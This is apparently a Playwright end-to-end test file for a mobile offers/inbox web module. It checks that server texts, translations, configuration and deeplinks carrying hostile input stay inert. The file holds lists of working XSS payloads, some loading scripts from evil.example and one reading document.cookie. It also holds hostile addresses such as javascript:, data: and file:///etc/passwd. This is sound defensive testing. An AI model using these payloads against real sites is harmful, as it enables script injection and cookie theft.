/*
 * Feeds hostile markup and addresses to the module through server answers, host translations,
 * configuration, arguments and deeplinks, and checks that they stay text or stay closed. Two
 * recorders work together: one in the test process collects dialogs, pop-ups and page errors, and
 * one injected into each document collects policy reports and errors. A DOM scan joins them at the
 * end of a check. Recorders must be in place before the module opens, and a document must be
 * checked before it is replaced, because its own record goes with it. The last tests cover the
 * page policy and the console.
 */
import { expect, type Frame, type Page, test } from '@playwright/test';
import { ROUTES } from '../host-simulator/scenario';
import {
  type HostParams,
  openModule,
  sandboxFault,
  sandboxRequests,
  sandboxScenario,
  uniqueUser,
  waitForHostCall,
} from './support/host';

// The corpus is written from memory of DOMPurify's published test vectors, the OWASP XSS filter-evasion cheat sheet
// and the mutation-XSS papers: a few dozen distinct tricks per family rather than thousands of near-copies. Every
// payload that would run calls alert(), so a dialog is the proof; the DOM scan and the page's policy reports catch
// what did not get as far as running.
const DOMPURIFY = [
  '<img src=x onerror=alert(1)//>',
  '<svg><g/onload=alert(2)//<p>',
  '<p>abc<iframe//src=jAva&Tab;script:alert(3)>def</p>',
  '<math><mi//xlink:href="data:x,<script>alert(4)</script>">',
  '<a href="javascript:alert(5)">x</a>',
  '<a href="jav&#x09;ascript:alert(6)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(7)">x</a>',
  '<svg><script>alert(8)</script></svg>',
  '<svg><a xlink:href="javascript:alert(9)"><text x="20" y="20">XSS</text></a></svg>',
  '<form><button formaction=javascript:alert(10)>X</button></form>',
  '<isindex type=image src=1 onerror=alert(11)>',
  '<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxMik8L3NjcmlwdD4="></object>',
  '<embed src="javascript:alert(13)">',
  '<iframe src="javascript:alert(14)"></iframe>',
  '<iframe srcdoc="&lt;script&gt;alert(15)&lt;/script&gt;"></iframe>',
  '<video><source onerror="alert(16)"></video>',
  '<audio src=x onerror=alert(17)>',
  '<body onload=alert(18)>',
  '<input autofocus onfocus=alert(19)>',
  '<select autofocus onfocus=alert(20)></select>',
  '<textarea autofocus onfocus=alert(21)></textarea>',
  '<details open ontoggle=alert(23)>x</details>',
  '<marquee onstart=alert(24)>x</marquee>',
  '<div style="background:url(javascript:alert(25))">x</div>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgyNik8L3NjcmlwdD4=">x</a>',
  '<base href="javascript:alert(27)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(29)">',
  '<template><img src=x onerror=alert(30)></template>',
  '<img src="x" onerror="&#97;lert(31)">',
  '<font color="red" face="x" onmouseover="alert(32)">x</font>',
  '<font color="javascript:alert(33)">x</font>',
  '<span style="x:expression(alert(34))">x</span>',
  '<b>x</b><script src="https://evil.example/x.js"></script>',
  '<img src=x:alert(alt) onerror=eval(src) alt=35>',
  '<svg><animate onbegin=alert(36) attributeName=x dur=1s>',
  '<svg><set attributeName=onmouseover to=alert(37)>',
  '<a href="vbscript:msgbox(38)">x</a>',
  '<svg><use href="data:image/svg+xml,&lt;svg id=x xmlns=%22http://www.w3.org/2000/svg%22&gt;&lt;image href=1 onerror=alert(39) /&gt;&lt;/svg&gt;#x" />',
];

/**
 * Other tests pick entries of these lists by index, such as OWASP[0] to OWASP[2], so reordering
 * them changes what those tests try.
 */
const OWASP = [
  '<SCRIPT SRC=https://evil.example/xss.js></SCRIPT>',
  "javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/\"/+/onmouseover=1/+/[*/[]/+alert(101)//'>",
  '<IMG SRC="javascript:alert(\'XSS\');">',
  '<IMG SRC=JaVaScRiPt:alert(103)>',
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<a onmouseover="alert(document.cookie)">xxs link</a>',
  '<IMG """><SCRIPT>alert(106)</SCRIPT>"\\>',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC= onmouseover="alert(109)">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000049&#0000049&#0000049&#0000041">',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x31&#x31&#x32&#x29>',
  '<IMG SRC="jav\tascript:alert(113);">',
  '<IMG SRC="jav&#x0A;ascript:alert(114);">',
  '<IMG SRC=" &#14;  javascript:alert(115);">',
  '<SCRIPT/XSS SRC="https://evil.example/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert(117)>',
  '<<SCRIPT>alert(118);//\\<</SCRIPT>',
  '<SCRIPT SRC=https://evil.example/xss.js?< B >',
  '<iframe src=https://evil.example/scriptlet.html <',
  '</TITLE><SCRIPT>alert(121);</SCRIPT>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(122);">',
  '<BODY BACKGROUND="javascript:alert(123)">',
  '<IMG DYNSRC="javascript:alert(124)">',
  '<STYLE>li {list-style-image: url("javascript:alert(125)");}</STYLE><UL><LI>XSS</br>',
  '<svg/onload=alert(126)>',
  '<BR SIZE="&{alert(127)}">',
  '<LINK REL="stylesheet" HREF="javascript:alert(128);">',
  "<STYLE>@import'https://evil.example/xss.css';</STYLE>",
  '<META HTTP-EQUIV="Link" Content="<https://evil.example/xss.css>; REL=stylesheet">',
  '<IMG STYLE="xss:expr/*XSS*/ession(alert(131))">',
  '<TABLE BACKGROUND="javascript:alert(132)">',
  '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028\\0031\\0033\\0033\\0029\'\\0029">',
  '<IFRAME SRC="javascript:alert(134);"></IFRAME>',
  '<FRAMESET><FRAME SRC="javascript:alert(135);"></FRAMESET>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMTM2KSIvPg==" type="image/svg+xml">',
  '<SCRIPT a=">" SRC="https://evil.example/xss.js"></SCRIPT>',
  '<A HREF="//evil.example/">XSS</A>',
  '"><img src=x onerror=alert(139)>',
  '<IMG SRC="jav&#x09;ascript:alert(140);">',
];

/**
 * These change meaning between one parse and the next. In the first, a parser with scripting off
 * reads the img as part of the title attribute, while one with scripting on treats noscript as raw
 * text, ends it at the inner closing tag and finds a real img.
 */
const MUTATION = [
  '<noscript><p title="</noscript><img src=x onerror=alert(201)>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(202)>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(203)>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(204)>',
  '<math><mtext><mglyph><svg><mtext><style><img src=x onerror=alert(205)></style></mtext></svg></mglyph></mtext></math>',
  '<svg><style><img src=x onerror=alert(206)></style></svg>',
  '<listing>&lt;img src=x onerror=alert(207)&gt;</listing>',
  '<xmp><img src=x onerror=alert(208)></xmp>',
  '<noembed><img title="</noembed><img src onerror=alert(209)>"></noembed>',
  '<noframes><img title="</noframes><img src onerror=alert(210)>"></noframes>',
  '<iframe><img title="</iframe><img src onerror=alert(211)>"></iframe>',
  '<textarea><img title="</textarea><img src onerror=alert(212)>"></textarea>',
  '<title><img title="</title><img src onerror=alert(213)>"></title>',
  '<style><img title="</style><img src onerror=alert(214)>"></style>',
  '<svg><foreignObject><p><style><img src=x onerror=alert(215)></style></p></foreignObject></svg>',
  '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(216)></style></annotation-xml></math>',
  '<b><font color="red"><svg><p><style><img src=x onerror=alert(217)></style></p></svg></font></b>',
  '<p id="</p><img src=x onerror=alert(218)>">x</p>',
  "<font color='\"><img src=x onerror=alert(219)>'>x</font>",
  '<span>&lt;img src=x onerror=alert(220)&gt;</span>',
  '<!--><img src=x onerror=alert(221)>-->',
  '<![CDATA[><img src=x onerror=alert(222)>]]>',
  '<?xml><img src=x onerror=alert(223)>?>',
  '<table><tr><td><svg><desc><table><img src=x onerror=alert(224)></table></desc></svg></td></tr></table>',
  '<select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror=alert(225)>">',
  '<a>&lt;/a&gt;&lt;img src=x onerror=alert(226)&gt;</a>',
];

/**
 * The name goes into the test title and the list into the answers; the inbox test flattens all the
 * lists into one.
 */
const FAMILIES: Array<[string, string[]]> = [
  ["DOMPurify's published vectors", DOMPURIFY],
  ['the OWASP filter-evasion cheat sheet', OWASP],
  ['mutation XSS', MUTATION],
];

const OFFERS = '/daruzevodaz/africa/v6/prepaid/offers/bestoffers';
const INBOX = '/daruzevodaz/africa/v1/notifications/allnotifications';
/**
 * Upper case because tagName is upper case for HTML elements. SVG and MathML elements keep their
 * own case, so a surviving svg or math is not matched by this list and gets reported.
 */
const ALLOWED_TAGS = ['B', 'STRONG', 'I', 'EM', 'U', 'BR', 'P', 'SPAN', 'FONT'];

/** Records, in every frame from its first moment, what the page's policy refused and what failed unseen. */
function recordInEveryFrame() {
  // This function is sent to the browser as source text, so it must not use anything defined
  // outside itself.
  const w = window as unknown as { __zvGuard?: { violations: string[]; errors: string[] } };
  // Keeps the first record if the script runs twice in one window. defineProperty makes the
  // property neither writable nor configurable, so defining it again would throw and page code
  // cannot swap it by assignment.
  if (w.__zvGuard) return;
  const seen = { violations: [] as string[], errors: [] as string[] };
  Object.defineProperty(w, '__zvGuard', { value: seen });
  // The three parts are joined in a fixed order, directive, blocked address, source file, with a
  // dash for an empty one. SANITISER_PARSE matches this exact shape, so the two must change
  // together.
  document.addEventListener(
    'securitypolicyviolation',
    (e) => seen.violations.push(`${e.effectiveDirective} ${e.blockedURI || '-'} ${e.sourceFile || '-'}`),
    true,
  );
  window.addEventListener('unhandledrejection', (e) => seen.errors.push(`unhandled rejection: ${e.reason}`));
  // Listens without capture, so only uncaught script errors arrive. Failed image loads do not
  // bubble up to the window, which matters because many payloads contain broken images that are
  // expected to fail.
  window.addEventListener('error', (e) => seen.errors.push(`error: ${e.message}`));
}

/** Everything a test must see nothing of: dialogs, pop-ups, page errors, policy reports, unsafe DOM. */
function watch(page: Page) {
  // Call it before openModule; whatever happens earlier goes unrecorded. The arrays keep growing
  // for the whole test, across several opened modules.
  const seen = { dialogs: [] as string[], popups: [] as string[], errors: [] as string[] };
  page.on('dialog', (d) => {
    seen.dialogs.push(`${d.type()}: ${d.message()}`);
    // Once a dialog listener exists, Playwright no longer closes dialogs by itself, and an open
    // one would block the page and hang the test. A failed dismissal, for example on a page that
    // has closed, is ignored because the message is already noted.
    d.dismiss().catch(() => undefined);
  });
  page.on('popup', (p) => seen.popups.push(p.url()));
  page.on('pageerror', (e) => seen.errors.push(e.message));
  return seen;
}

test.beforeEach(async ({ page }) => {
  // Init scripts run before a document's own scripts, in child frames too. It has to be registered
  // before the test opens the module, since scan reads the record without checking that it exists.
  await page.addInitScript(recordInEveryFrame);
});

const SANITISER_PARSE = /^script-src-attr inline https:\/\/[^ ]+\/module\/assets\/html_sanitizer-[\w-]+\.js$/;

/**
 * parseReports is optional because scan does not fill it; expectNothingRan adds it after sorting
 * the reports.
 */
interface Scan {
  parseReports?: number;
  unsafe: string[];
  violations: string[];
  errors: string[];
  htmlTexts: number;
}

/** What reached the module's DOM: sanitised zones hold only the allow-list; nothing anywhere runs or loads code. */
async function scan(frame: Frame): Promise<Scan> {
  // The allow-list is passed as an argument because the callback runs in the browser, where this
  // module's constants do not exist.
  return frame.evaluate((allowed) => {
    const unsafe: string[] = [];
    const describe = (el: Element) => `<${el.tagName.toLowerCase()}> in ${el.closest('[class]')?.className}`;
    // The strict pass: inside sanitised zones an unlisted element is reported, and so is an
    // attribute other than color on a FONT element. Even a harmless class on a B counts.
    for (const zone of document.querySelectorAll('.zv-html')) {
      for (const el of zone.querySelectorAll('*')) {
        if (!allowed.includes(el.tagName)) unsafe.push(`${describe(el)} survived sanitising`);
        for (const a of el.attributes) {
          if (!(a.name === 'color' && el.tagName === 'FONT')) unsafe.push(`${a.name}= on ${describe(el)}`);
        }
      }
    }
    // The second pass covers the whole document, the module's own markup included, and so looks
    // only for handlers and script-like addresses. Only attributes are searched, so a payload
    // shown literally as text does not trip it.
    for (const el of document.querySelectorAll('*')) {
      for (const a of el.attributes) {
        if (/^on/i.test(a.name)) unsafe.push(`handler ${a.name} on ${describe(el)}`);
        if (/(java|vb)script:|data:text\/html/i.test(a.value))
          unsafe.push(`${a.name}="${a.value}" on ${describe(el)}`);
      }
    }
    // A script without src is inline and is reported with its first 40 characters; one with src
    // passes only when it comes from the page's own origin.
    for (const s of document.scripts) {
      if (!s.src || new URL(s.src).origin !== location.origin)
        unsafe.push(`script ${s.src || s.text.slice(0, 40)}`);
    }
    // None of these belongs in the module's screens. iframe is left out because the web view
    // legitimately uses one.
    for (const el of document.querySelectorAll(
      'object, embed, frame, frameset, base, form, link[rel=import]',
    )) {
      unsafe.push(describe(el));
    }
    const guard = (window as unknown as { __zvGuard: { violations: string[]; errors: string[] } }).__zvGuard;
    return {
      unsafe,
      violations: guard.violations,
      errors: guard.errors,
      htmlTexts: document.querySelectorAll('.zv-html').length,
    };
  }, ALLOWED_TAGS);
}

/**
 * Can be called several times in a test. The dialogs, pop-ups and errors in seen cover everything
 * since watch, while the scan sees only the document now in the frame, so tests that reopen the
 * module call this first.
 */
async function expectNothingRan(page: Page, frame: Frame, seen: ReturnType<typeof watch>) {
  const result = await scan(frame);
  expect(seen.dialogs, 'dialogs opened').toEqual([]);
  expect(seen.popups, 'windows opened').toEqual([]);
  expect([...seen.errors, ...result.errors], 'errors in the page').toEqual([]);
  // Chromium raises a (blocked) inline-handler report while the sanitiser merely parses hostile markup in its inert
  // document; those come from the sanitiser's own chunk. Any other report means something reached the live page.
  const parsing = result.violations.filter((v) => SANITISER_PARSE.test(v));
  expect(
    result.violations.filter((v) => !SANITISER_PARSE.test(v)),
    'Content-Security-Policy or Trusted Types reports',
  ).toEqual([]);
  // Kept only for the test's annotation; the number of such reports is not asserted.
  result.parseReports = parsing.length;
  expect(result.unsafe, 'unsafe markup in the DOM').toEqual([]);
  // A payload that managed to navigate the top page would leave an address without the host's
  // query.
  expect(page.url()).toContain('/?');
  return result;
}

/** Best offers whose every visible text is hostile: one card per payload. */
function offersOf(payloads: string[]) {
  // The first payload doubles as the list's title, so the array must not be empty. The index in
  // uri gives each offer its own address.
  return {
    status: true,
    title: payloads[0],
    bundles: payloads.map((p, i) => ({
      currency: 'RWF',
      validity: p,
      proposition: p,
      uri: `https://pay.zorvek.example/checkout?offerId=X${i}`,
      amt: 1.5,
    })),
  };
}

// Handlers that fire late (image errors, autofocus, animations) get this long to show themselves.
const SETTLE_MS = 1200;

test.describe('server text never becomes code', () => {
  for (const [family, payloads] of FAMILIES) {
    test(`best offers showing ${payloads.length} payloads of ${family}`, async ({ page, request }, info) => {
      // Comes before openModule so that a payload running during the very first drawing is caught.
      const seen = watch(page);
      const user = uniqueUser(info);
      await sandboxScenario(request, { user, path: OFFERS, data: offersOf(payloads) });
      const frame = await openModule(page, { route: '/eventbestoffers', user, args: { title: payloads[1] } });
      // One card per payload shows that no offer was dropped because of its text, which would
      // leave that payload untried.
      await expect(frame.locator('.zv-offer-card')).toHaveCount(payloads.length);
      // Texts marked busy are still being prepared; scanning earlier would look at a screen that
      // does not hold the payloads yet.
      await expect(frame.locator('.zv-text[aria-busy]')).toHaveCount(0);
      await page.waitForTimeout(SETTLE_MS);
      const result = await expectNothingRan(page, frame, seen);
      // Keeps the test from passing on nothing: if the texts bypassed the sanitised zones, the
      // strict pass would have no zones to inspect. The 26 mutation payloads need at least 27
      // zones.
      expect(result.htmlTexts).toBeGreaterThan(payloads.length);
      info.annotations.push({
        type: 'tried',
        description: `${payloads.length} payloads in proposition, validity and title; ${result.parseReports} blocked handler reports from the sanitiser's parse`,
      });
    });
  }

  test('the inbox showing every payload as notification titles, scrolled to the end', async ({
    page,
    request,
  }, info) => {
    const seen = watch(page);
    const user = uniqueUser(info);
    const payloads = FAMILIES.flatMap(([, p]) => p);
    const now = Date.now();
    // Ids are distinct and the times go back one minute per entry, so the payloads stay in list
    // order from newest to oldest. Read and unread rows alternate so that both looks are tried.
    await sandboxScenario(request, {
      user,
      path: INBOX,
      data: {
        cursor: null,
        notifications: payloads.map((title, i) => ({
          id: 9_000_000 + i,
          title,
          subtitle: title,
          read: i % 2 === 0,
          createdAt: now - i * 60_000,
          updatedAt: now - i * 60_000,
          uri: '',
        })),
      },
    });
    const frame = await openModule(page, { route: '/notifications', user });
    const list = frame.locator('.zv-inbox__list');
    await expect(frame.locator('.zv-inbox-row').first()).toBeVisible();
    // The list is virtual and draws only part of its rows, so one scan at the end would miss those
    // scrolled away. Each screenful is scanned before moving on; the 200 steps are a cap against
    // an endless loop.
    for (let step = 0; step < 200; step++) {
      await expect(frame.locator('.zv-text[aria-busy]')).toHaveCount(0);
      const scanned = await scan(frame);
      expect(scanned.unsafe, `unsafe markup after scrolling ${step} pages`).toEqual([]);
      // The browser clamps scrollTop, so a step that changes nothing means the end. With a 600 px
      // window on 2000 px of rows the positions are 0, 600, 1200 and 1400, and the next step stays
      // at 1400.
      const atEnd = await list.evaluate((el) => {
        const before = el.scrollTop;
        el.scrollTop += el.clientHeight;
        return el.scrollTop === before;
      });
      if (atEnd) break;
    }
    await page.waitForTimeout(SETTLE_MS);
    // Policy reports and errors pile up in the document's record while scrolling, so checking them
    // once here covers the steps above.
    await expectNothingRan(page, frame, seen);
    info.annotations.push({ type: 'tried', description: `${payloads.length} payloads as inbox titles` });
  });

  test('host translations and the envelope error text are sanitised too', async ({ page, request }, info) => {
    const seen = watch(page);
    const tried: string[] = [];
    // Each round uses a different pair, one text for the toolbar title and one for the redeem
    // button.
    for (const [title, redeem] of [
      [MUTATION[0], DOMPURIFY[0]],
      [OWASP[1], MUTATION[4]],
    ]) {
      const user = uniqueUser(info);
      const frame = await openModule(page, {
        route: '/eventbestoffers',
        user,
        translations: { app_offers_toolbar_text: title, redeem_now: redeem },
      });
      await expect(frame.locator('.zv-offer-card')).toHaveCount(3);
      await expect(frame.locator('.zv-text[aria-busy]')).toHaveCount(0);
      await page.waitForTimeout(SETTLE_MS / 2);
      // Has to happen inside the loop: the next round opens a new document with an empty record.
      await expectNothingRan(page, frame, seen);
      tried.push(title, redeem);
    }
    for (const errorMsg of [DOMPURIFY[1], OWASP[0], MUTATION[1]]) {
      const user = uniqueUser(info);
      await sandboxScenario(request, {
        user,
        path: OFFERS,
        envelope: { status: 'failure', responseCode: 'E1', errorMsg, httpStatusCode: 200 },
      });
      const frame = await openModule(page, { route: '/eventbestoffers', user });
      // The Retry button shows that the failure screen has been drawn; without it the check could
      // run before the error text arrived.
      await expect(frame.getByRole('button', { name: 'Retry' })).toBeVisible();
      await page.waitForTimeout(SETTLE_MS / 2);
      await expectNothingRan(page, frame, seen);
      tried.push(errorMsg);
    }
    info.annotations.push({
      type: 'tried',
      description: `${tried.length} payloads as host texts and error texts`,
    });
  });

  test('language names from the host are shown as text, exactly as given', async ({ page }, info) => {
    const seen = watch(page);
    const names = [DOMPURIFY[0], OWASP[2], MUTATION[2]];
    const frame = await openModule(page, {
      route: '/language_selection',
      user: uniqueUser(info),
      config: {
        country: { phoneNumberLength: '9', code: '+250', countryCode: 'RW' },
        languageInfo: names.map((n, i) => ({ mLangId: `l${i}`, mLangNameEnglish: n, mLangName: n })),
      },
    });
    // An array compares the labels one by one, in order and in full. If a name were parsed as
    // markup, its tags would vanish from the text and the comparison would fail.
    await expect(frame.locator('.zv-language__label')).toHaveText(names);
    await page.waitForTimeout(SETTLE_MS / 2);
    await expectNothingRan(page, frame, seen);
  });

  test('benign formatting renders as intended', async ({ page, request }, info) => {
    const seen = watch(page);
    const user = uniqueUser(info);
    const benign = [
      '<b>Bold</b> plain',
      'first line<br>second line',
      '<font color="red">Red</font> and <font color="#00AA00">green</font>',
      '<i>it</i> <u>under</u> <em>em</em> <strong>strong</strong>',
      'Save 10% &amp; more <b>today</b>',
    ];
    await sandboxScenario(request, { user, path: OFFERS, data: offersOf(benign) });
    const frame = await openModule(page, { route: '/eventbestoffers', user });
    const cards = frame.locator('.zv-offer-card');
    await expect(cards).toHaveCount(benign.length);
    // A card can hold several sanitised texts; the first in its body is the proposition, which is
    // where the formatting is checked.
    const body = (i: number) => cards.nth(i).locator('.zv-offer-card__body .zv-html').first();
    await expect(body(0).locator('b')).toHaveText('Bold');
    // The trailing @ is not in the payload; the screen adds it after the proposition.
    await expect(body(0)).toHaveText('Bold plain @');
    await expect(body(1).locator('br')).toHaveCount(1);
    // Checks the position and not just the presence: the children must run text, BR, text.
    expect(await body(1).evaluate((el) => el.firstChild?.nextSibling?.nodeName)).toBe('BR');
    // The words run together because a BR adds nothing to an element's text content.
    await expect(body(1)).toHaveText('first linesecond line @');
    await expect(body(2).locator('font[color="red"]')).toHaveCSS('color', 'rgb(255, 0, 0)');
    await expect(body(2).locator('font[color="#00AA00"]')).toHaveCSS('color', 'rgb(0, 170, 0)');
    for (const tag of ['i', 'u', 'em', 'strong']) await expect(body(3).locator(tag)).toHaveCount(1);
    // The entity must be decoded exactly once; a second escaping would show "&amp;amp;" as "&amp;"
    // on the card.
    await expect(body(4)).toHaveText('Save 10% & more today @');
    // Checked here because the next openModule replaces this document and its record.
    await expectNothingRan(page, frame, seen);

    // Host texts with markup arrive after the first drawing; they must replace it, not leave a blank.
    const translated = await openModule(page, {
      route: '/eventbestoffers',
      user,
      translations: { app_offers_toolbar_text: '<b>Deals</b>', redeem_now: '<i>Take it</i>' },
    });
    // The user is the same, so the five benign offers are still served and each card's button must
    // carry the translated text.
    await expect(translated.locator('.zv-offer-card__redeem')).toHaveText(
      Array(benign.length).fill('Take it'),
    );
    await expect(translated.locator('.zv-offer-card__redeem i')).toHaveCount(benign.length);
    await expect(translated.getByRole('heading', { level: 1 })).toHaveText('Deals');
    await expectNothingRan(page, translated, seen);
  });
});

/**
 * The order matters to the tests below, which take the first four or the first seven. The percent
 * forms try repeated decoding: %253A becomes %3A after one pass and a colon after two.
 */
const HOSTILE_ADDRESSES = [
  'javascript:alert(301)',
  'JaVaScRiPt:alert(302)',
  ' \tjavascript:alert(303)',
  'java\nscript:alert(304)',
  'javascript%3Aalert(305)',
  'javascript%253Aalert(306)',
  'data:text/html,<script>alert(307)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgzMDgpPC9zY3JpcHQ+',
  'file:///etc/passwd',
  'FILE:///sdcard/Download/x.html',
  'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
  'INTENT://x#Intent;end',
  'vbscript:msgbox(313)',
  'blob:https://evil.example/0f0f',
];

/** The inbox row with this title, scrolling the virtual list until it is drawn. */
async function rowOf(frame: Frame, title: string) {
  // The anchors keep "Link 1" from matching "Link 10". The title goes into the pattern unescaped,
  // so it must not contain characters special to regular expressions.
  const row = frame.locator('.zv-inbox-row__card', { hasText: new RegExp(`^${title}$`) });
  const list = frame.locator('.zv-inbox__list');
  await expect(list).toBeVisible();
  // Starts from the top so that a row above the current position is found too; the search below
  // only moves down.
  await list.evaluate((el) => {
    el.scrollTop = 0;
  });
  // Moves by half a window so that successive views overlap and no row falls between them, with a
  // short pause for the list to draw. After 100 steps without the row the loop just ends, and the
  // scroll that follows fails by waiting for it.
  for (let step = 0; step < 100 && (await row.count()) === 0; step++) {
    await list.evaluate((el) => {
      el.scrollTop += el.clientHeight / 2;
    });
    await frame.waitForTimeout(30);
  }
  await row.scrollIntoViewIfNeeded();
  return row;
}

test.describe('addresses that must never open', () => {
  // The shorter list for the second key holds the script addresses, percent forms included, and
  // the first data address.
  for (const [key, addresses] of [
    ['au', HOSTILE_ADDRESSES],
    ['ax', HOSTILE_ADDRESSES.slice(0, 7)],
  ] as const) {
    test(`the web view given "${key}" of ${addresses.length} hostile addresses loads none`, async ({
      page,
    }, info) => {
      const seen = watch(page);
      for (const address of addresses) {
        const frame = await openModule(page, {
          route: '/webview',
          args: { [key]: address, title: 'Blocked' },
          user: uniqueUser(info),
        });
        // The heading proves the web view has been drawn; counting zero iframes on an empty page
        // would prove nothing.
        await expect(frame.getByRole('heading', { level: 1 })).toHaveText('Blocked');
        await expect(frame.locator('iframe'), address).toHaveCount(0);
        await expectNothingRan(page, frame, seen);
      }
      info.annotations.push({ type: 'tried', description: `${addresses.length} addresses as "${key}"` });
    });
  }

  test('deeplinks tapped in the inbox open neither the browser nor a page with a hostile address', async ({
    page,
    request,
  }, info) => {
    const seen = watch(page);
    const user = uniqueUser(info);
    // encodeURIComponent keeps an address whole as one query value: "javascript:alert(301)"
    // travels as "javascript%3Aalert(301)", and the forms already encoded gain one more layer.
    // With 14 addresses, 4 repeats under the other link name and 4 bare ones, 22 links are tried.
    const links = [
      ...HOSTILE_ADDRESSES.map((a) => `vaveziveda://web?kelmoraModule=true&au=${encodeURIComponent(a)}`),
      ...HOSTILE_ADDRESSES.slice(0, 4).map(
        (a) => `vaveziveda://webview?kelmoraModule=true&au=${encodeURIComponent(a)}`,
      ),
      'javascript:alert(320)',
      'JAVASCRIPT:alert(321)',
      'data:text/html,<script>alert(322)</script>',
      'intent://x#Intent;end',
    ];
    const now = Date.now();
    // The index ties title, id and uri together, so that tapping "Link 5" tries links[5].
    await sandboxScenario(request, {
      user,
      path: INBOX,
      data: {
        cursor: null,
        notifications: links.map((uri, i) => ({
          id: 8_000_000 + i,
          title: `Link ${i}`,
          read: true,
          createdAt: now - i * 1000,
          updatedAt: now - i * 1000,
          uri,
        })),
      },
    });
    // A host that answers every link by naming the web view with a hostile address, too.
    const params: HostParams = {
      route: '/notifications',
      user,
      deeplinkAnswer: { route: 'webview', au: 'javascript:alert(323)', title: 'From host' },
    };
    let frame = await openModule(page, params);
    for (let i = 0; i < links.length; i++) {
      const row = await rowOf(frame, `Link ${i}`);
      await row.click();
      // count() below reads once without retrying, so the tap gets a moment to take effect first.
      await page.waitForTimeout(150);
      expect(await frame.locator('iframe').count(), links[i]).toBe(0);
      const top = frame.locator('.zv-route:not([hidden])');
      // A tap may have led to another screen. That screen is checked and the inbox opened afresh,
      // because the next row can only be tapped there. While the inbox stays on top, the same
      // document serves the next link.
      if ((await top.getAttribute('data-route')) !== '/notifications') {
        await expectNothingRan(page, frame, seen);
        frame = await openModule(page, params);
      }
    }
    await page.waitForTimeout(SETTLE_MS / 2);
    await expectNothingRan(page, frame, seen);
    info.annotations.push({
      type: 'tried',
      description: `${links.length} deeplinks and a hostile host answer`,
    });
  });
});

test.describe('the page policy holds on every screen', () => {
  // The list comes from the host simulator, so a route added there gets this test without a change
  // here.
  for (const route of ROUTES) {
    test(`${route}: no policy report, no error, nothing unsafe`, async ({ page, baseURL }, info) => {
      const seen = watch(page);
      const frame = await openModule(page, {
        route,
        user: uniqueUser(info),
        args: { au: `${baseURL}/media/offer_banner.svg`, title: 'Policy' },
      });
      await expect(frame.locator('.zv-route')).toHaveCount(1);
      await expect(frame.locator('.zv-loader')).toHaveCount(0, { timeout: 10_000 });
      await page.waitForTimeout(300);
      await expectNothingRan(page, frame, seen);
      // A missing meta element gives an empty string, so the expectations below fail with a
      // readable message. They look for single directives, which leaves the rest of the policy
      // free to change.
      const csp = await frame.evaluate(
        () =>
          document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
      );
      expect(csp).toContain("script-src 'self'");
      expect(csp).toContain("require-trusted-types-for 'script'");
    });
  }
});

test.describe('secrets stay out of the console', () => {
  test('a whole run, failures included, prints no token, signature, payload or payload key', async ({
    page,
    request,
  }, info) => {
    // Collects console output of all levels from before the first module opens, so the whole
    // sequence below ends up in one list.
    const lines: string[] = [];
    page.on('console', (m) => lines.push(`${m.type()} ${m.text()}`));
    const seen = watch(page);
    const user = uniqueUser(info);
    // Fetches the user's session from the sandbox, since the test needs the real token and payload
    // key to search for them.
    const session = await (await request.get(`/__sandbox/session?user=${encodeURIComponent(user)}`)).json();

    // Offers, then the payment hand-over.
    let frame = await openModule(page, { route: '/eventbestoffers', user });
    await frame
      .getByRole('button', { name: /Redeem Now/ })
      .first()
      .click();
    // Waiting for the host call lets the hand-over finish before the next openModule replaces the
    // page; the language step below waits for the same reason.
    await waitForHostCall(page, 'navigateToPaymentOptions');
    // A language change: an encrypted POST whose plain payload names the language and a transaction id.
    frame = await openModule(page, { route: '/language_selection', user });
    await frame.getByText('French (Français)').click();
    await frame.getByRole('button', { name: 'Apply' }).click();
    await waitForHostCall(page, 'update_language_id');
    // The inbox, opening a notification (which marks it read with another POST).
    frame = await openModule(page, { route: '/notifications', user });
    await frame.locator('.zv-inbox-row__card').first().click();
    await page.waitForTimeout(500);
    // Failures on the way: a refused session, a host that cannot encrypt, a dropped connection.
    await sandboxFault(request, { user, path: OFFERS, kind: 'http401' });
    frame = await openModule(page, { route: '/eventbestoffers', user });
    await waitForHostCall(page, 'showAnotherLoginDialog');
    frame = await openModule(page, { route: '/language_selection', user, faults: ['encrypt'] });
    await frame.getByText('French (Français)').click();
    await frame.getByRole('button', { name: 'Apply' }).click();
    await expect(frame.locator('.zv-snack-bar')).toBeVisible();
    // Chromium retries a GET once on a reused connection that closes, so the drop stays until the run ends.
    await sandboxFault(request, { user, path: OFFERS, kind: 'drop', count: 0 });
    frame = await openModule(page, { route: '/eventbestoffers', user });
